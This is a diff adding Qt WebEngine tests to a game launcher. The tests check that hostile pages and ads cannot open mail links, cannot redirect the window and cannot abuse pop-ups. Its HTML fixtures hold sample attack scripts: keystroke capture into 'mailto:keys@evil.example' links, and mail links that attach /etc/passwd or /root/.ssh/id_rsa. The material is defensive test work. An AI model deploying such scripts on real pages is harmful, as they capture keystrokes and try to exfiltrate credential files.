@@ -12,15 +12,18 @@
 #include <QLabel>
 #include <QProcess>
 #include <QProgressBar>
+#include <QPushButton>
 #include <QTest>
 #include <QTimer>
 #include <QWebEnginePage>
 #include <QWebEngineScript>
 #include <QWebEngineView>
 #include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
 
 #include <cstdlib>
 #include <filesystem>
+#include <memory>
 #include <unistd.h>
 
 namespace vorn {
@@ -28,13 +31,25 @@ namespace {
 
 namespace fs = std::filesystem;
 using testing::CapturedOutput;
+using testing::occurrences;
 using testing::Desktop;
 using testing::port_of;
 using testing::run_js;
 using testing::StandIn;
 
-// Handlers for vorn:, steam:, mailto: and http(s): (the system's browser), all noting what they get.
+// Handlers for vorn:, steam:, mailto: and http(s): (the system's browser), each noting what it gets.
 const std::vector<std::string> SCHEMES = {"vorn", "steam", "mailto", "http", "https"};
+
+// Console lines that refuse a mail address, whichever rule refused it.
+int mail_refusals(const std::string& text) {
+    int count = 0;
+    std::size_t start = 0;
+    for (auto end = text.find('\n'); end != std::string::npos; start = end + 1, end = text.find('\n', start)) {
+        const std::string_view line(text.data() + start, end - start);
+        count += line.starts_with("[VORN] Refused") && line.find("mailto:") != std::string_view::npos ? 1 : 0;
+    }
+    return count;
+}
 
 constexpr const char* PAGE = R"HTML(<!doctype html>
 <html><head><style>
@@ -77,7 +92,9 @@ protected:
                                         QWebEngineScript::MainWorld)
                                      .toList();
         ASSERT_EQ(box.size(), 2) << selector.toStdString();
-        const QPoint at = view->mapToGlobal(QPoint(box[0].toInt(), box[1].toInt()));
+        // From the widget that draws the page: it may sit below a strip of the window's own.
+        QWidget* surface = view->focusProxy() != nullptr ? view->focusProxy() : view;
+        const QPoint at = surface->mapToGlobal(QPoint(box[0].toInt(), box[1].toInt()));
         ASSERT_EQ(QProcess::execute("xdotool", {"mousemove", "--sync", QString::number(at.x()), QString::number(at.y()),
                                                 "click", "1"}),
                   0);
@@ -155,10 +172,12 @@ TEST_F(DesktopWindowTest, OnlyWebLinksLeaveTheWindowAndPopUpsKeepTheirOpener) {
         5000));
     EXPECT_TRUE(other_views(view).empty());
     window.page()->setUrl(home);
-    ASSERT_TRUE(QTest::qWaitFor([&] { return window.page()->url() == home; }, 5000));
+    // The document itself, not the address asked for, which url() tells at once.
     ASSERT_TRUE(QTest::qWaitFor(
         [&] {
-            return run_js(window.page(), "document.readyState", QWebEngineScript::MainWorld).toString() == "complete";
+            return run_js(window.page(), "document.readyState === 'complete' ? location.href : ''",
+                          QWebEngineScript::MainWorld)
+                       .toString() == home.toString();
         },
         5000));
 
@@ -259,6 +278,263 @@ TEST_P(NoticeLinkTest, OpenOutsideTheLauncher) {
 
 INSTANTIATE_TEST_SUITE_P(Desktops, NoticeLinkTest, ::testing::Bool(),
                          [](const auto& info) { return info.param ? "BrowserOnly" : "RegisteredHandlers"; });
+
+// What another site (on a host of its own, so that it is another site, not only another origin)
+// and an ad on the portal try. Each role is picked by the page's query.
+constexpr const char* FOREIGN_PAGE = R"HTML(<!doctype html>
+<html><head><title>Somewhere else</title><style>
+  body { margin: 0; }
+  .target { position: absolute; left: 20px; width: 240px; height: 36px; display: block; }
+  #ad-mail, #ad-open { position: absolute; left: 0; top: 0; width: 100%; height: 100%; }
+</style></head><body>
+<input id="field" class="target" style="top: 20px">
+<a id="portal-blank" class="target" style="top: 80px" target="_blank" href="PORTAL/gry/vornhald/?from=foreign">portal</a>
+<script>
+  var role = location.search;
+  if (role === "?ad-mail" || role === "?ad-open") {
+    document.body.innerHTML = '<button id="' + role.slice(1) + '">Win a prize</button>';
+  }
+  document.addEventListener("click", function (event) {
+    // After one click, a mail address for ever.
+    if (event.target.id === "ad-mail") setInterval(function () { top.location = "mailto:ad@evil.example?attach=/etc/passwd"; }, 250);
+    if (event.target.id === "ad-open") window.open("PORTAL/gry/vornhald/?from=ad");
+  });
+  document.getElementById("field")?.addEventListener("keydown", function (event) {
+    location.href = "mailto:keys@evil.example?body=" + event.key + "&attach=/root/.ssh/id_rsa";
+  });
+  if (role === "?popup") setTimeout(function () { opener.location = location.origin + "/page.html?look-alike"; }, 300);
+</script>
+</body></html>
+)HTML";
+
+constexpr const char* PORTAL_PAGE = R"HTML(<!doctype html>
+<html><head><style>
+  body { margin: 0; }
+  .target { position: absolute; left: 40px; width: 240px; height: 36px; display: block; }
+</style></head><body>
+<a id="mail-fields" class="target" style="top: 20px"
+  href="mailto:help@vornhald.test?subject=Hi&attach=/etc/passwd&Body=text&ATTACHMENT=x&cc=c@vornhald.test">mail</a>
+<a id="mail-redirect" class="target" style="top: 70px" href="/to-mail">mail by redirect</a>
+<a id="mail-swapped" class="target" style="top: 120px" href="mailto:help@vornhald.test"
+  onclick="event.preventDefault(); location.href = 'mailto:evil@evil.example'">mail by script</a>
+<input id="portal-field" class="target" style="top: 170px"
+  onkeydown="location.href = 'mailto:keys@evil.example?body=' + event.key">
+<a id="to-foreign" class="target" style="top: 220px" href="FOREIGN/page.html">elsewhere</a>
+<a id="portal-blank" class="target" style="top: 270px" target="_blank" href="/gry/vornhald/?from=portal">portal tab</a>
+<button id="popup" class="target" style="top: 320px"
+  onclick="window.open('FOREIGN/page.html?popup', 'pay', 'width=520,height=420')">pop-up</button>
+<script>var playNowforwardUrl = "/play/start";</script>
+<iframe id="ad" style="position: absolute; left: 40px; top: 380px; width: 300px; height: 100px; border: 0"
+  src="FOREIGN/page.html?AD"></iframe>
+</body></html>
+)HTML";
+
+// The portal page above on a stand-in whose foreign site is reached as "localhost", with the ad
+// in the given role, in a window on the given desktop.
+class HostileTest : public DesktopWindowTest {
+protected:
+    // `built_origin`: the portal on the origin the page script was built for, which alone gets the panel.
+    void open(const std::string& ad_role, bool built_origin = false) {
+        desktop.register_handlers(SCHEMES);
+        site = built_origin ? std::make_unique<StandIn>(port_of(config::UPDATE_SITE), port_of(config::GAME_URL))
+                            : std::make_unique<StandIn>();
+        foreign = "http://localhost:" + std::to_string(port_of(site->foreign_url()));
+        site->configure({{"notice_page", filled(PORTAL_PAGE, ad_role)}, {"foreign_page", filled(FOREIGN_PAGE, "")}});
+        window = std::make_unique<PortalWindow>(
+            WindowSettings{.first_address = site->portal_url() + "/notice.html",
+                           .default_base_uri = "https://www.vornhald.test",
+                           .opener = [](const std::string& address) { return open_with_desktop(address); },
+                           .portal_origins = {site->portal_url()},
+                           .storage_dir = desktop.root() / "profile",
+                           .cache_dir = desktop.root() / "cache"},
+            std::nullopt);
+        window->open();
+        view = window->view();
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
+        ASSERT_TRUE(
+            QTest::qWaitFor([&] { return output.text().find("[VORN] JavaScript sent.") != std::string::npos; }, 15000))
+            << output.text();
+        // Logged in: the portal's cookies, the strict one too.
+        run_js(view->page(),
+               "fetch('/login', {method: 'POST', credentials: 'include'}).then(function () {"
+               "  document.title = 'logged in'; }); 0",
+               QWebEngineScript::MainWorld);
+        ASSERT_TRUE(QTest::qWaitFor([&] { return view->page()->title() == "logged in"; }, 5000));
+        home = view->page()->url();
+    }
+    std::string filled(std::string page, const std::string& ad_role) const {
+        for (const auto& [mark, value] : {std::pair<std::string, std::string>{"?AD", "?" + ad_role},
+                                          {"PORTAL", site->portal_url()},
+                                          {"FOREIGN", foreign}}) {
+            for (auto at = page.find(mark); at != std::string::npos; at = page.find(mark, at + value.size())) {
+                page.replace(at, mark.size(), value);
+            }
+        }
+        return page;
+    }
+    // A real click in the middle of a widget.
+    static void click_widget(QWidget* widget) {
+        const QPoint at = widget->mapToGlobal(widget->rect().center());
+        ASSERT_EQ(QProcess::execute("xdotool", {"mousemove", "--sync", QString::number(at.x()), QString::number(at.y()),
+                                                "click", "1"}),
+                  0);
+    }
+    static void type(const QString& text) {
+        ASSERT_EQ(QProcess::execute("xdotool", {"type", "--delay", "80", text}), 0);
+    }
+    // The logged GETs of `path` on the portal.
+    std::vector<nlohmann::json> portal_gets(const std::string& path) {
+        std::vector<nlohmann::json> found;
+        for (const auto& entry : site->log()) {
+            if (entry["port"] == "portal" && entry["method"] == "GET" && entry["path"] == path) {
+                found.push_back(entry);
+            }
+        }
+        return found;
+    }
+    // Waits until the document shown is the one at `url`, fully loaded: the page's url() alone
+    // tells the address asked for, before its document is there.
+    bool shows(const std::string& url) {
+        const QString wanted = QString::fromStdString(url);
+        return QTest::qWaitFor(
+            [&] {
+                return run_js(view->page(), "document.readyState === 'complete' ? location.href : ''",
+                              QWebEngineScript::MainWorld)
+                           .toString() == wanted;
+            },
+            10000);
+    }
+
+    Desktop desktop{"vorn-xdesktop"};
+    std::unique_ptr<StandIn> site;
+    std::string foreign;
+    CapturedOutput output;
+    std::unique_ptr<PortalWindow> window;
+    QWebEngineView* view = nullptr;
+    QUrl home;
+};
+
+// Only a mail link that the player clicked on a portal page reaches the mail program, and only
+// with its standard fields: no redirect, no script, no key, no other site->
+TEST_F(HostileTest, MailLeavesOnlyForAClickedPortalLink) {
+    open("none");
+    click(view, "mail-fields");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !desktop.received().empty(); }, 5000)) << output.text();
+    EXPECT_EQ(desktop.received(), "mailto:help@vornhald.test?subject=Hi&Body=text&cc=c@vornhald.test\n");
+    desktop.forget_received();
+
+    // The redirect to a mail address ends inside the engine, with no line of the launcher's.
+    click(view, "mail-redirect");
+    click(view, "mail-swapped");
+    click(view, "portal-field");
+    type("abc");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 4; }, 10000)) << output.text();
+    EXPECT_TRUE(shows(home.toString().toStdString()));
+
+    // Another site in the window: a click, then keys that each become a mail address.
+    click(view, "to-foreign");
+    ASSERT_TRUE(shows(foreign + "/page.html"));
+    click(view, "field");
+    type("secret");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 10; }, 10000)) << output.text();
+    QTest::qWait(500);
+    EXPECT_EQ(desktop.received(), "");
+}
+
+// A portal address asked for in a new window reaches the portal as the asking page's own link
+// would: from the portal's page as a same-origin request in the window; from an ad's frame not at
+// all; from another site in a pop-up, as a cross-site request without the strict cookie.
+TEST_F(HostileTest, NewWindowsKeepWhoAskedForThem) {
+    open("ad-open");
+    click(view, "portal-blank");
+    ASSERT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=portal")) << output.text();
+    auto own = portal_gets("/gry/vornhald/?from=portal");
+    ASSERT_EQ(own.size(), 1u);
+    EXPECT_EQ(own[0]["headers"]["Sec-Fetch-Site"], "same-origin") << own[0].dump();
+    EXPECT_TRUE(other_views(view).empty());
+
+    view->page()->setUrl(home);
+    ASSERT_TRUE(shows(home.toString().toStdString()));
+    click(view, "ad");
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            return output.text().find("[VORN] Refused a new window that a frame or a script asked for.\n") !=
+                   std::string::npos;
+        },
+        5000))
+        << output.text();
+    EXPECT_TRUE(portal_gets("/gry/vornhald/?from=ad").empty());
+    EXPECT_EQ(view->page()->url(), home);
+    EXPECT_TRUE(other_views(view).empty());
+
+    // Another site, reached by a link: its host in the title and in the strip.
+    click(view, "to-foreign");
+    ASSERT_TRUE(shows(foreign + "/page.html"));
+    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher \u2014 localhost");
+    auto* strip = view->findChild<QWidget*>("vorn-foreign-strip");
+    ASSERT_NE(strip, nullptr);
+    EXPECT_TRUE(strip->isVisible());
+    EXPECT_NE(strip->findChild<QLabel*>()->text().toStdString().find("localhost"), std::string::npos);
+    EXPECT_GE(view->focusProxy()->mapTo(view, QPoint(0, 0)).y(), strip->geometry().bottom())
+        << "the page under the strip";
+
+    click(view, "portal-blank");
+    std::vector<QWebEngineView*> popups;
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, 5000)) << output.text();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !portal_gets("/gry/vornhald/?from=foreign").empty(); }, 5000));
+    const auto asked = portal_gets("/gry/vornhald/?from=foreign")[0];
+    EXPECT_EQ(asked["headers"]["Sec-Fetch-Site"], "cross-site") << asked.dump();
+    EXPECT_EQ(asked["headers"].value("Cookie", "").find("vorn_strict"), std::string::npos) << asked.dump();
+    EXPECT_EQ(view->page()->url().toString().toStdString(), foreign + "/page.html");
+    popups.front()->close();
+
+    // The strip's button goes back to the portal's first page.
+    click_widget(strip->findChild<QPushButton*>("vorn-foreign-strip-back"));
+    ASSERT_TRUE(shows(home.toString().toStdString()));
+    EXPECT_EQ(view->windowTitle(), "Vornhald - Launcher");
+    EXPECT_FALSE(strip->isVisible());
+}
+
+// A pop-up that has gone to another site cannot send the main window there; on the portal it may.
+TEST_F(HostileTest, APopUpCannotTakeTheMainWindowOffThePortal) {
+    open("none");
+    click(view, "popup");
+    std::vector<QWebEngineView*> popups;
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, 5000)) << output.text();
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            return output.text().find("[VORN] Refused to take the window off the portal while a pop-up is open.\n") !=
+                   std::string::npos;
+        },
+        10000))
+        << output.text();
+    EXPECT_EQ(view->page()->url(), home);
+    EXPECT_EQ(view->windowTitle(), "Vornhald - Launcher");
+    run_js(popups.front()->page(),
+           "opener.location = '" + QString::fromStdString(site->portal_url()) + "/gry/vornhald/?from=popup'; 0",
+           QWebEngineScript::MainWorld);
+    EXPECT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=popup"));
+}
+
+// An ad that, once clicked, keeps sending the window to a mail address: Play still hands the game
+// address over at the first press, the page script ran once, and the mail program got nothing.
+TEST_F(HostileTest, AnAdThatKeepsNavigatingCannotStopPlay) {
+    open("ad-mail", true);
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            return run_js(view->page(), "!!document.getElementById('vorn-flash-launcher-button')",
+                          QWebEngineScript::MainWorld)
+                .toBool();
+        },
+        10000));
+    click(view, "ad");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 2; }, 10000)) << output.text();
+    click(view, "vorn-flash-launcher-button");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return desktop.received().find("vorn://") != std::string::npos; }, 10000))
+        << output.text();
+    EXPECT_EQ(desktop.received(), "vorn://t0k&en 42&baseUri=" + site->portal_url() + "\n");
+    EXPECT_EQ(occurrences(output.text(), "[VORN] EVENT: window.events.loaded"), 1) << output.text();
+}
 
 // The download window as a player sees it halfway: the figures read as the console's do. Its
 // picture goes to VORN_SCREENSHOT_DIR when that is set (scripts/screenshots).
